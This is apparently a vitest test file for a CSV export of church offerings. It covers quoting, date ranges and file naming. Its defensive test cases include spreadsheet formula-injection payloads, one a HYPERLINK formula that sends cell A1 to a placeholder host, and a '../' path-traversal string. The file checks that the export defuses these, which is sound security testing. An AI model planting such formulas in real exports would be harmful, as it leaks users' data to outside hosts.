import { describe, expect, it } from 'vitest';
import {
  CSV_HEADER,
  buildOfferingCsv,
  exportFileName,
  exportPickerBounds,
  initialExportRange,
  selectForExport,
  type CsvOfferingPair,
} from './giving_csv';
import type { CsvLocalizations } from '../../ui/csv_text';

const english: CsvLocalizations = {
  translate: (key) => ({ cash: 'Cash', alipay: 'Alipay', wechat: 'WeChat', data: 'Data' })[key],
  formatDate: (pattern, date) =>
    pattern === 'yMMMMd'
      ? new Intl.DateTimeFormat('en', { year: 'numeric', month: 'long', day: 'numeric' }).format(date)
      : pattern,
};

function pair(
  fullName: string,
  date: Date,
  amount: number | null,
  paymentType: string | null,
): CsvOfferingPair {
  return { contact: { fullName }, offering: { date, amount, paymentType } };
}

describe('buildOfferingCsv', () => {
  it('writes the header, then one line per offering in the given order, without a final line break', () => {
    const pairs = [
      pair('John Smith', new Date(2021, 2, 1), 30.5, 'cash'),
      pair('王小明', new Date(2021, 2, 5), 100, 'alipay'),
    ];
    expect(buildOfferingCsv(pairs, english)).toBe(
      'date, name, amount,type\n03-01-2021,John Smith,30.5,Cash\n03-05-2021,王小明,100.0,Alipay',
    );
  });

  it('writes only the header when nothing is given', () => {
    expect(buildOfferingCsv([], english)).toBe(CSV_HEADER);
  });

  it.each([
    ['Smith, John', '"Smith, John"'],
    ['Jo "JJ" Lee', '"Jo ""JJ"" Lee"'],
    ['Two\nLines', '"Two\nLines"'],
    ['Carriage\rReturn', '"Carriage\rReturn"'],
    ["O'Neil Anne", "O'Neil Anne"],
  ])('keeps the columns of a name such as %j', (name, field) => {
    const csv = buildOfferingCsv([pair(name, new Date(2021, 0, 9), 5, 'wechat')], english);
    expect(csv).toBe(`${CSV_HEADER}\n01-09-2021,${field},5.0,WeChat`);
  });

  it.each([
    ['=HYPERLINK("http://x.test/?"&A1,"Click")', `"'=HYPERLINK(""http://x.test/?""&A1,""Click"")"`],
    ['+1 555 0100', "'+1 555 0100"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', `"'\t'=1"`],
    ['\r=1', `"'\r'=1"`],
    [' =1+1', "' =1+1"],
    ['x;=1+2;', `"x;'=1+2;"`],
    ['Anne=Bob', 'Anne=Bob'],
  ])('writes a name a spreadsheet would run, such as %j, as inert text', (name, field) => {
    const csv = buildOfferingCsv([pair(name, new Date(2021, 0, 9), -5, 'wechat')], english);
    // The amount, negative here, and the date stay numbers.
    expect(csv).toBe(`${CSV_HEADER}\n01-09-2021,${field},-5.0,WeChat`);
  });

  it('writes a missing amount as zero and a missing payment type as an empty field', () => {
    const csv = buildOfferingCsv([pair('A B', new Date(2020, 11, 31), null, null)], english);
    expect(csv).toBe(`${CSV_HEADER}\n12-31-2020,A B,0.0,`);
  });

  it('falls back to the value name when a payment type has no translation', () => {
    const csv = buildOfferingCsv([pair('A B', new Date(2020, 11, 31), 1, 'other_account')], english);
    expect(csv.split('\n')[1]).toBe('12-31-2020,A B,1.0,other_account');
  });
});

describe('selectForExport', () => {
  const pairs = [
    pair('late', new Date(2021, 2, 31, 18, 0), 1, 'cash'),
    pair('before', new Date(2021, 2, 30, 23, 59, 59, 999), 1, 'cash'),
    pair('next day', new Date(2021, 3, 1, 0, 0), 1, 'cash'),
    pair('start', new Date(2021, 2, 31, 0, 0), 1, 'cash'),
  ];

  it('includes the whole last day and nothing of the next, sorted earliest first', () => {
    const chosen = selectForExport(pairs, new Date(2021, 2, 31), new Date(2021, 2, 31));
    expect(chosen.map((p) => p.contact.fullName)).toEqual(['start', 'late']);
  });

  it('selects nothing from an empty list or a range without offerings', () => {
    expect(selectForExport([], new Date(2021, 0, 1), new Date(2021, 11, 31))).toEqual([]);
    expect(selectForExport(pairs, new Date(2019, 0, 1), new Date(2019, 0, 31))).toEqual([]);
  });

  it('skips a pair without offering or without date', () => {
    const odd: CsvOfferingPair[] = [{ contact: { fullName: 'x' } }, { contact: {}, offering: { amount: 3 } }];
    expect(selectForExport(odd, new Date(2000, 0, 1), new Date(2100, 0, 1))).toEqual([]);
  });

  it('keeps the list order of offerings made at the same moment', () => {
    const same = new Date(2021, 4, 1, 12);
    const list = [pair('first', same, 1, 'cash'), pair('second', same, 2, 'cash')];
    const chosen = selectForExport(list, new Date(2021, 4, 1), new Date(2021, 4, 1));
    expect(chosen.map((p) => p.contact.fullName)).toEqual(['first', 'second']);
  });
});

describe('ranges of the picker', () => {
  it.each([
    [new Date(2021, 1, 14, 9, 30), new Date(2021, 1, 1), new Date(2021, 1, 28)],
    [new Date(2024, 1, 29), new Date(2024, 1, 1), new Date(2024, 1, 29)],
    [new Date(2021, 11, 31, 23, 59), new Date(2021, 11, 1), new Date(2021, 11, 31)],
  ])('on %s starts with the month from %s to %s', (now, first, last) => {
    expect(initialExportRange(now)).toEqual({ first, last });
  });

  it('offers dates from 1 January 2018 to a year ahead', () => {
    const { min, max } = exportPickerBounds(new Date(2021, 5, 1, 10));
    expect(min).toEqual(new Date(2018, 0, 1));
    expect(max).toEqual(new Date(2022, 5, 1, 10));
  });
});

describe('exportFileName', () => {
  it('joins the translated word and both dates in the language', () => {
    expect(exportFileName(new Date(2021, 2, 1), new Date(2021, 2, 31), english)).toBe(
      'Data - March 1, 2021 - March 31, 2021',
    );
  });

  it('never lets a translation add a directory', () => {
    const odd: CsvLocalizations = { translate: () => '../x/y', formatDate: () => 'd' };
    expect(exportFileName(new Date(), new Date(), odd)).toBe('..-x-y - d - d');
  });
});
